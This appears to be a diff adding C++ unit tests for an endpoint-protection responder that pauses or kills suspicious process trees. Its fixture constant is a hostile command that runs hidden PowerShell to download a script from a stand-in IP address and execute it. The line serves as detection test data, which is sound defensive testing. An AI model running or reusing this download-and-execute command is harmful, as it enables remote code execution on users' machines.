@@ -1,0 +1,286 @@
+#include <gtest/gtest.h>
+
+#include <thread>
+
+#include "base/channel.h"
+#include "watch/watch_world.h"
+
+namespace brevant::testing {
+namespace {
+
+constexpr const char* kDownloadAndRun =
+    "cmd.exe /c powershell -w hidden -c \"IEX (New-Object "
+    "Net.WebClient).DownloadString('http://198.51.100.7/a')\" > C:\\Temp\\x & sh /tmp/a.sh";
+constexpr const char* kShortcutReason =
+    "a shortcut or pasted command started a download-and-run script";
+
+// One responder turn: the jobs go through a real job channel to responder_worker, which ends
+// when the channel is closed. What came out: the wake messages and the queued starts.
+struct Turn {
+  int wakes = 0;
+  StartQueue queued;
+};
+
+Turn run_responder(World& world, std::vector<ProcessStart> jobs,
+                   std::shared_ptr<PoisonLock<StartQueue>> starts = nullptr) {
+  auto [job_sender, job_receiver] = make_channel<ProcessStart>();
+  auto [wake_sender, wake_receiver] = make_channel<WakeMessage>();
+  if (!starts) starts = std::make_shared<PoisonLock<StartQueue>>();
+  auto shared = std::make_shared<PoisonLock<WatchState>>(std::move(world.state));
+  for (ProcessStart& job : jobs) job_sender.send(std::move(job));
+  { auto dropped = std::move(job_sender); }
+  responder_worker(ResponderHandles{
+      std::move(wake_sender),
+      std::make_shared<PoisonLock<Receiver<ProcessStart>>>(std::move(job_receiver)), shared,
+      starts});
+  Turn turn;
+  while (wake_receiver.try_recv()) ++turn.wakes;
+  {
+    auto queue = starts->lock();
+    if (!queue.poisoned()) turn.queued = *queue;
+  }
+  world.state = std::move(*shared->lock());
+  return turn;
+}
+
+// explorer.exe (100) started CMD.EXE (200), which has children 201 and 202; 201 has 203.
+struct ShellTree {
+  explicit ShellTree(World& world, const char* command = kDownloadAndRun) : world(world) {
+    world.add(100, 4, "explorer.exe", "C:\\Windows\\explorer.exe", 3600);
+    world.add(200, 100, "CMD.EXE", "C:\\Windows\\System32\\cmd.exe", 10, command);
+    world.add(201, 200, "conhost.exe", "C:\\Windows\\System32\\conhost.exe", 9);
+    world.add(202, 200, "powershell.exe", "C:\\Windows\\System32\\powershell.exe", 9);
+    world.add(203, 201, "curl.exe", "C:\\Windows\\System32\\curl.exe", 8);
+    pair_ = {200, world.row(200).start};
+  }
+  ProcessStart job() { return world.start_of(200, "explorer.exe"); }
+  // The program's identity, as it was before anything ended it.
+  ProcessPair pair() const { return pair_; }
+  World& world;
+  ProcessPair pair_;
+};
+
+TEST(Responder, KillModeEndsTheTreeLastFoundFirstAndQueuesOneCleanUp) {
+  World world(true, 2);
+  ShellTree tree(world);
+  Turn turn = run_responder(world, {tree.job()});
+
+  std::vector<std::pair<uint32_t, uint32_t>> ended{{203, 1}, {202, 1}, {201, 1}, {200, 1}};
+  EXPECT_EQ(world.fake.processes.terminated(), ended);
+  ASSERT_EQ(world.state.pending_cleanups.size(), 1u);
+  const PendingCleanup& cleanup = world.state.pending_cleanups[0];
+  EXPECT_EQ(cleanup.key,
+            process_case_id(kSalt, "CMD.EXE", "C:\\Windows\\System32\\cmd.exe", "explorer.exe"));
+  std::vector<uint32_t> pids;
+  std::vector<std::string> paths;
+  for (const ProcessEntry& row : cleanup.programs) {
+    pids.push_back(row.pid);
+    paths.push_back(row.path);
+  }
+  EXPECT_EQ(pids, (std::vector<uint32_t>{201, 202, 203, 200, 200}));
+  EXPECT_EQ(paths.back(), "/tmp/a.sh");
+  EXPECT_EQ(
+      world.state.responder_actions.at(tree.pair()),
+      (Json{{"action", "stopped"},
+            {"programs", 4},
+            {"reason", std::string(kShortcutReason) + " (ended 10000.0 ms after it started)"}}));
+  EXPECT_TRUE(world.state.paused_pairs.contains(tree.pair()));
+  EXPECT_TRUE(world.state.responder_pauses.empty());
+  EXPECT_EQ(world.state.attacking.at(100), world.now + 600);
+  EXPECT_EQ(turn.wakes, 1);
+  ASSERT_EQ(turn.queued.size(), 1u);
+  EXPECT_EQ(turn.queued[0].pid, 200u);
+}
+
+TEST(Responder, EachModeContainsAsItSays) {
+  struct Case {
+    const char* label;
+    bool act;
+    uint8_t strength;
+    int suspends;
+    bool recorded;
+    int wakes;
+  };
+  const Case cases[] = {
+      {"report", false, 0, 0, false, 0},
+      {"pause", true, 0, 1, true, 1},
+      {"decide", true, 1, 1, true, 1},
+  };
+  for (const Case& c : cases) {
+    World world(c.act, c.strength);
+    ShellTree tree(world);
+    Turn turn = run_responder(world, {tree.job()});
+    EXPECT_EQ(world.suspends(200), c.suspends) << c.label;
+    EXPECT_EQ(world.state.responder_pauses.contains(tree.pair()), c.recorded) << c.label;
+    EXPECT_EQ(world.state.responder_acted, c.act) << c.label;
+    EXPECT_EQ(turn.wakes, c.wakes) << c.label;
+    // Nothing else is recorded outside kill mode; the parent is marked in every mode.
+    EXPECT_TRUE(world.state.paused_pairs.empty()) << c.label;
+    EXPECT_TRUE(world.state.responder_actions.empty()) << c.label;
+    EXPECT_TRUE(world.state.pending_cleanups.empty()) << c.label;
+    EXPECT_TRUE(world.fake.processes.terminated().empty()) << c.label;
+    EXPECT_EQ(world.state.attacking.at(100), world.now + 600) << c.label;
+    EXPECT_EQ(turn.queued.size(), 1u) << c.label;
+  }
+}
+
+TEST(Responder, SkipsWhatItMustNotTouch) {
+  struct Case {
+    const char* label;
+    std::function<void(World&, ShellTree&)> arrange;
+  };
+  const Case cases[] = {
+      {"started by the agent", [](World& w, ShellTree&) { w.state.own_pid = 100; }},
+      {"trusted",
+       [](World& w, ShellTree&) {
+         w.state.trusted_cases.insert(
+             process_case_id(kSalt, "CMD.EXE", "C:\\Windows\\System32\\cmd.exe", "explorer.exe"));
+       }},
+      {"released before", [](World& w, ShellTree& t) { w.state.released_pairs.insert(t.pair()); }},
+      {"already paused", [](World& w, ShellTree& t) { w.state.paused_pairs.insert(t.pair()); }},
+      {"gone before the pause", [](World& w, ShellTree&) { w.fake.processes.remove(200); }},
+  };
+  for (const Case& c : cases) {
+    World world(true, 0);
+    ShellTree tree(world);
+    ProcessStart job = tree.job();
+    c.arrange(world, tree);
+    Turn turn = run_responder(world, {job});
+    EXPECT_LE(world.suspends(200), 0) << c.label;
+    EXPECT_FALSE(world.state.responder_acted) << c.label;
+    EXPECT_TRUE(world.state.responder_pauses.empty()) << c.label;
+    EXPECT_EQ(turn.wakes, 0) << c.label;
+    EXPECT_EQ(turn.queued.size(), 1u) << c.label;
+  }
+}
+
+TEST(Responder, KillModeCountsAndAges) {
+  {
+    // Start 0: no age part in the reason.
+    World world(true, 2);
+    ShellTree tree(world);
+    world.fake.processes.update(200, [](fakes::FakeProcess& p) { p.start = 0; });
+    run_responder(world, {tree.job()});
+    EXPECT_EQ(world.state.responder_actions.at({200, 0})["reason"], kShortcutReason);
+  }
+  {
+    // 70 descendants (one of them a protected browser): all ended, "programs" says 64.
+    World world(true, 2);
+    ShellTree tree(world);
+    world.fake.processes.remove(201);
+    world.fake.processes.remove(202);
+    world.fake.processes.remove(203);
+    for (uint32_t pid = 300; pid < 370; ++pid) {
+      world.add(pid, 200, pid == 300 ? "chrome.exe" : "ping.exe", "", 5);
+    }
+    run_responder(world, {tree.job()});
+    EXPECT_EQ(world.fake.processes.terminated().size(), 71u);
+    EXPECT_EQ(world.fake.processes.terminated().front().first, 369u);
+    EXPECT_EQ(world.fake.processes.terminated().back().first, 200u);
+    EXPECT_EQ(world.state.responder_actions.at(tree.pair())["programs"], 64);
+  }
+}
+
+TEST(Responder, ChildStartedBeforeItsParentIsNoDescendant) {
+  // Pid 201's row started before CMD.EXE: its parent id was reused, so it is left alone.
+  World world(true, 2);
+  ShellTree tree(world);
+  world.fake.processes.update(
+      201, [&](fakes::FakeProcess& p) { p.start = filetime_of(world.now - 60); });
+  world.sync();
+  run_responder(world, {tree.job()});
+  std::vector<std::pair<uint32_t, uint32_t>> ended{{202, 1}, {200, 1}};
+  EXPECT_EQ(world.fake.processes.terminated(), ended);
+}
+
+TEST(Responder, LearnsWhatAWebServerStartsWithoutAReason) {
+  auto job_for = [](World& world, const std::string& command) {
+    world.add(500, 4, "w3wp.exe", "C:\\Windows\\System32\\inetsrv\\w3wp.exe", 3600);
+    world.add(501, 500, "cmd.exe", "C:\\Windows\\System32\\cmd.exe", 1, command);
+    return world.start_of(501, "w3wp.exe");
+  };
+  {
+    World world;
+    run_responder(world, {job_for(world, "cmd.exe /c echo 1234 > C:\\inetpub\\x.txt")});
+    EXPECT_EQ(world.state.habits["w3wp.exe"],
+              (std::set<std::string>{command_shape("cmd.exe /c echo 1234 > C:\\inetpub\\x.txt")}));
+    EXPECT_EQ(world.suspends(501), 0);
+  }
+  {
+    World world;
+    world.state.attacking[500] = world.now + 1;
+    run_responder(world, {job_for(world, "cmd.exe /c echo 1")});
+    EXPECT_FALSE(world.state.habits.contains("w3wp.exe"));
+  }
+  {
+    World world;
+    for (int i = 0; i < 300; ++i) world.state.habits["w3wp.exe"].insert(std::to_string(i));
+    run_responder(world, {job_for(world, "cmd.exe /c echo 1")});
+    EXPECT_EQ(world.state.habits["w3wp.exe"].size(), 300u);
+  }
+}
+
+TEST(Responder, QueueKeepsTheNewest2000) {
+  StartQueue queue;
+  for (uint32_t pid = 1; pid <= 2001; ++pid) queue_start(queue, ProcessStart{.pid = pid});
+  ASSERT_EQ(queue.size(), 2000u);
+  EXPECT_EQ(queue.front().pid, 2u);
+  EXPECT_EQ(queue.back().pid, 2001u);
+}
+
+TEST(Responder, PoisonedLocks) {
+  {
+    // A poisoned watch state: the job is queued but not judged, and no wake follows.
+    World world(true, 0);
+    ShellTree tree(world);
+    world.state.responder_acted = true;
+    auto [job_sender, job_receiver] = make_channel<ProcessStart>();
+    auto [wake_sender, wake_receiver] = make_channel<WakeMessage>();
+    auto shared = std::make_shared<PoisonLock<WatchState>>(std::move(world.state));
+    shared->lock().poison();
+    auto starts = std::make_shared<PoisonLock<StartQueue>>();
+    job_sender.send(tree.job());
+    { auto dropped = std::move(job_sender); }
+    responder_worker({std::move(wake_sender),
+                      std::make_shared<PoisonLock<Receiver<ProcessStart>>>(std::move(job_receiver)),
+                      shared, starts});
+    EXPECT_FALSE(wake_receiver.try_recv());
+    EXPECT_EQ(starts->lock()->size(), 1u);
+    EXPECT_EQ(world.suspends(200), 0);
+  }
+  {
+    // A poisoned start queue: the job is judged but dropped.
+    World world(true, 0);
+    ShellTree tree(world);
+    auto starts = std::make_shared<PoisonLock<StartQueue>>();
+    starts->lock().poison();
+    Turn turn = run_responder(world, {tree.job()}, starts);
+    EXPECT_EQ(world.suspends(200), 1);
+    EXPECT_EQ(turn.wakes, 1);
+    EXPECT_TRUE(starts->lock()->empty());
+  }
+  {
+    // A poisoned job receiver ends the thread before it takes a job.
+    World world(true, 0);
+    ShellTree tree(world);
+    auto [job_sender, job_receiver] = make_channel<ProcessStart>();
+    auto [wake_sender, wake_receiver] = make_channel<WakeMessage>();
+    auto jobs = std::make_shared<PoisonLock<Receiver<ProcessStart>>>(std::move(job_receiver));
+    jobs->lock().poison();
+    job_sender.send(tree.job());
+    auto starts = std::make_shared<PoisonLock<StartQueue>>();
+    responder_worker({std::move(wake_sender), jobs,
+                      std::make_shared<PoisonLock<WatchState>>(std::move(world.state)), starts});
+    EXPECT_TRUE(starts->lock()->empty());
+  }
+}
+
+TEST(Responder, AgeOfAStart) {
+  EXPECT_EQ(process_age_ms(0, kT0), std::nullopt);
+  EXPECT_DOUBLE_EQ(*process_age_ms(filetime_of(kT0 - 1.5), kT0), 1500.0);
+  EXPECT_EQ(*process_age_ms(filetime_of(kT0 + 5), kT0), 0.0);
+  EXPECT_EQ(*process_age_ms(filetime_of(kT0 - 3600), kT0), 99999.0);
+}
+
+}  // namespace
+}  // namespace brevant::testing
